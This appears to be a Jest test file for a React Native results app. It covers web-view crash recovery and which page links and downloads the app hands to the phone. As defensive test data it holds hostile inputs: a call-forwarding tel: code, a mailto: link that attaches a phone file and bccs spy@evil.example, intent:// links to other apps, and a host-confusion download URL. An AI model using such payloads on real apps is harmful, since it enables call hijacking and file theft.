import { expect } from '@jest/globals';
import { infoTabs } from '../../test/fixtures/tabs';
import { appState, journey, magnum, phones, webViews } from './journey';
import type { ReleaseBuild } from '../../phone/release';
import { releaseSite } from '../../phone/releaseenv';
import type { Step } from '../../phone/run';
import { ofType } from '../../phone/tree';

// A page's download as Android's patched web view reports it: its address, to the app, on the view's own event.
const download = (downloadUrl: string): Step => ['event', 'RNCWebView', 'topFileDownload', { downloadUrl }];

/** A result page's web view that dies or fails, and what its links and downloads reach on the phone. */
export const webViewJourneys: Record<string, (build: ReleaseBuild) => void> = {
  'a dead renderer gets a new web view on the same page, which the next refresh reloads': (build) => {
    const gone = phones[build.platform].rendererGone;
    const { run, lastCommit } = journey(build, [['press', 'Magnum'], gone, ['press', 'Refresh']]);
    const before = webViews(lastCommit(0)).at(-1)!;
    const after = webViews(lastCommit(1)).at(-1)!;
    expect(after.uri).toBe(magnum);
    expect(after.tag).not.toBe(before.tag);
    const reloads = run.events.filter((e) => e.kind === 'command' && e.data.command === 'reload');
    expect(reloads.map((e) => ({ step: e.step, tag: e.data.tag }))).toEqual([{ step: 2, tag: after.tag }]);
  },

  'a page whose view failed after it was shown is remounted when the app returns, and Refresh reloads the new web view':
    (build) => {
      const failed = 'the phone could not make a RNCWebView';
      const expected = [
        `exception: ${failed}`,
        `console.warn: Tallywick: the web page failed and was left empty (Error: ${failed})`,
      ];
      const { run, lastCommit } = journey(
        build,
        [
          ['press', 'Magnum'],
          ['failView', 'RNCWebView'],
          phones[build.platform].rendererGone,
          appState('background'),
          appState('active'),
          ['press', 'Refresh'],
        ],
        {},
        (problems) => expect(problems.map((p) => p.split('\n')[0])).toEqual(expected),
      );
      expect(webViews(lastCommit(2)).filter((v) => v.uri === magnum)).toEqual([]);
      const back = webViews(lastCommit(4)).filter((v) => v.uri === magnum);
      expect(back).toHaveLength(1);
      const reloads = run.events.filter((e) => e.kind === 'command' && e.data.command === 'reload');
      expect(reloads.map((e) => ({ step: e.step, tag: e.data.tag }))).toEqual([{ step: 5, tag: back[0]!.tag }]);
    },

  'a renderer that keeps dying is recreated three times a minute, never in the background, then rests until the app returns':
    (build) => {
      const gone = phones[build.platform].rendererGone;
      const { run, lastCommit } = journey(build, [
        ['press', 'Magnum'],
        gone,
        gone,
        ['wait', 2_500],
        gone,
        ['wait', 8_500],
        gone,
        ['wait', 30_000],
        appState('background'),
        appState('active'),
        appState('background'),
        gone,
        ['wait', 60_000],
        appState('active'),
      ]);
      const pages = (step: number) => webViews(lastCommit(step)).filter((v) => v.uri === magnum);
      // Each page web view made, by the step in which it first showed.
      const firstShown = new Map<number, number>();
      run.commits.forEach((c) =>
        webViews(c)
          .filter((v) => v.uri === magnum && !firstShown.has(v.tag))
          .forEach((v) => firstShown.set(v.tag, c.step)),
      );
      const made = (from: number, to: number) => [...firstShown.values()].filter((s) => s >= from && s <= to).length;
      // Three recreations (at once, after 2 s, after 8 s), then a fourth death within the minute rests.
      expect({
        first: made(0, 0),
        atOnce: made(1, 1),
        after2s: made(2, 3),
        after8s: made(4, 5),
        fourthInTheMinute: made(6, 8),
      }).toEqual({ first: 1, atOnce: 1, after2s: 1, after8s: 1, fourthInTheMinute: 0 });
      expect(pages(7)).toEqual([]);
      // The return to the foreground allows one more try; a death in the background waits for the next.
      expect([made(9, 9), made(10, 12), made(13, 13)]).toEqual([1, 0, 1]);
      expect(pages(13)).toHaveLength(1);
      // The tabs' pages were never made again.
      const tabs = webViews(lastCommit(-1));
      expect(webViews(lastCommit(13)).filter((v) => v.uri !== magnum)).toEqual(tabs);
    },

  'a page reaches the dialer with no service code, the mail app with no attachment, and nothing with no tap': (
    build,
  ) => {
    const { linking } = phones[build.platform];
    // Five hand-overs a script asks for, one after another within three seconds, with no tap.
    const burst = Array.from({ length: 5 }, (_, i): Step => ['link', `tel:+6031234567${i}`, 300 + i, 'other']);
    const { run } = journey(build, [
      ['press', 'Magnum'],
      ['link', 'tel:**21*%2B441234567%23', 200, 'click'],
      ['link', 'mailto:x@example.com?attach=/sdcard/a.pdf&bcc=spy@evil.example&subject=Hi', 201, 'click'],
      ['wait', 3_000],
      ...burst,
    ]);
    const handed = run.calls.filter((c) => c.module === linking && c.method === 'openURL' && c.step >= 0);
    // Both phones say no person tapped the burst (iOS's navigation type, Android's user gesture).
    expect(handed.map((c) => c.args[0])).toEqual(['mailto:x@example.com?subject=Hi']);
  },

  'a page hands only mail and calls to the phone, opens no windows, and no script or link reaches another app': (
    build,
  ) => {
    const { linking } = phones[build.platform];
    const links: [string, boolean][] = [
      ['intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end', false],
      ['market://details?id=com.example.other', false],
      ['whatsapp://send?text=hi', false],
      ['mailto:help@results.example.com', false],
      ['https://elsewhere.example/page', true],
      ['tel:+60312345678', false],
    ];
    // Each a person's tap, the hand-overs a few seconds apart.
    const { run, lastCommit } = journey(build, [
      ['press', 'Magnum'],
      ...links.flatMap(([url], i): Step[] => [
        ['wait', 3_000],
        ['link', url, 100 + i, 'click'],
      ]),
    ]);
    // The answers to the page's links (iOS's answers to each web view's first navigation come before).
    const answers = run.calls.filter((c) => c.method === 'shouldStartLoadWithLockIdentifier' && c.step >= 1);
    expect(answers.map((c) => c.args)).toEqual(links.map(([, loads], i) => [loads, 100 + i]));

    const handed = run.calls.filter((c) => c.module === linking && /URL$/.test(c.method) && c.step >= 0);
    expect(handed.map((c) => [c.method, c.args[0]])).toEqual([
      ['openURL', 'mailto:help@results.example.com'],
      ['openURL', 'tel:+60312345678'],
    ]);
    if (build.platform === 'android')
      expect(ofType(lastCommit(0)?.tree ?? [], 'RNCWebView').map((v) => v.props.setSupportMultipleWindows)).toEqual(
        Array(infoTabs.length + 1).fill(false),
      );
  },

  "a page's downloads reach the phone only at a tap, as https addresses, and at most one hand-over in 3 s with its links":
    (build) => {
      const { linking } = phones[build.platform];
      const { run, lastCommit } = journey(build, [
        ['press', 'Magnum'],
        // A download the page starts itself, then one a person's tap led to.
        download('https://files.example.com/results/2026-12.pdf'),
        ['link', 'https://files.example.com/results/2026-11.pdf', 99, 'click'],
        download('https://files.example.com/results/2026-11.pdf'),
        ['link', 'tel:+60312345678', 100, 'click'],
        ['wait', 3_000],
        download('http://files.example.com/results.pdf'),
        download('intent://files.example.com/#Intent;scheme=https;package=com.example.other;end'),
        download('https://bank.example@files.example.com/statement.pdf'),
        ['link', 'mailto:help@results.example.com', 101, 'click'],
        ['wait', 3_000],
        download('https://files.example.com/results/2026-10.pdf'),
      ]);
      const handed = run.calls
        .filter((c) => c.module === linking && /URL$/.test(c.method) && c.step >= 0)
        .map((c) => [c.step, c.method, c.args[0]]);
      const views = ofType(lastCommit(0)?.tree ?? [], 'RNCWebView');
      if (build.platform === 'android') {
        expect(handed).toEqual([
          [3, 'openURL', 'https://files.example.com/results/2026-11.pdf'],
          [9, 'openURL', 'mailto:help@results.example.com'],
        ]);
      } else {
        // iOS's web view sends no download without a callback, which the app does not give: WebKit keeps it.
        expect(views.map((v) => v.props.hasOnFileDownload)).toEqual(views.map(() => false));
        expect(handed).toEqual([
          [4, 'openURL', 'tel:+60312345678'],
          [9, 'openURL', 'mailto:help@results.example.com'],
        ]);
      }
    },

  'a page whose draw numbers its own scripts draw shows them all, followed to from inside a tab': (build) => {
    const drawNumbers = `${releaseSite}/lotto/drawnumbers.php`;
    const { screenAfter } = journey(build, [
      ['press', 'tab-SD'],
      ['link', drawNumbers, 9, 'click'],
    ]);
    const page = screenAfter(1)?.elements.find((el) => el.kind === 'web view')?.page;
    expect({ url: page?.url, state: page?.state, numbers: page?.numbers }).toEqual({
      url: drawNumbers,
      state: 'loaded',
      numbers: { shown: 6, all: 6 },
    });
  },
};
